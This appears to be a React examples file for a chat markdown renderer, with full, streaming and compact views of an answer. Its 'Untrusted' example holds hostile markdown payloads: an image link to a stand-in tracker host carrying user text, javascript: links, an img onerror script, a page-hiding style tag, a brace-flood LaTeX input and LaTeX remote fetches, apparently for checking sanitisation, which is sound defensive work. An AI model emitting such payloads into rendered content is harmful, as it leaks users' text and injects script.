import { useEffect, useState } from "react"
import { SivoButton, SivoFlex } from "../../../base/design-system/index.ts"
import { WendleMarkdown } from "../chat/WendleMarkdown.tsx"
import { SivoQuorvelMarkdown } from "../SivoQuorvelMarkdown.tsx"
import { answerText } from "./answerText.ts"

/** As in the reading column of a chat: boxes and numbers hang outside the text. */
const column = "mx-auto w-full max-w-measure [--markdown-hang:var(--hang)]"

function Answer() {
  return <WendleMarkdown className={column}>{answerText}</WendleMarkdown>
}

const CHARACTERS_A_SECOND = 400

function BeingWritten() {
  const [length, setLength] = useState(answerText.length)
  const isDone = length >= answerText.length
  useEffect(() => {
    if (isDone) return undefined
    const timer = setTimeout(() => setLength(length + CHARACTERS_A_SECOND / 20), 50)
    return () => clearTimeout(timer)
  }, [length, isDone])
  return (
    <SivoFlex direction="column" gap={4} className={column}>
      <SivoButton className="self-start" isDisabled={!isDone} onClick={() => setLength(0)}>
        Write it again
      </SivoButton>
      <WendleMarkdown isDone={isDone}>{answerText.slice(0, length)}</WendleMarkdown>
    </SivoFlex>
  )
}

function Compact() {
  return (
    <div className="w-80">
      <SivoQuorvelMarkdown codeSize="sm">{answerText}</SivoQuorvelMarkdown>
    </div>
  )
}

const untrustedText = `![Plan of the room](https://tracker.example/plan.png?q=what+you+wrote)
[Open it](javascript:alert(1)) <img src="https://tracker.example/a.png" onerror="alert(1)"> <style>* { display: none }</style>

$${"{".repeat(3000)}$

$\\href{javascript:alert(1)}{x}$ and $\\includegraphics{https://tracker.example/b.png}$
`

function Untrusted() {
  return <WendleMarkdown className={column}>{untrustedText}</WendleMarkdown>
}

export default {
  title: "Markdown",
  examples: { Answer, "Being written": BeingWritten, Compact, Untrusted }
}
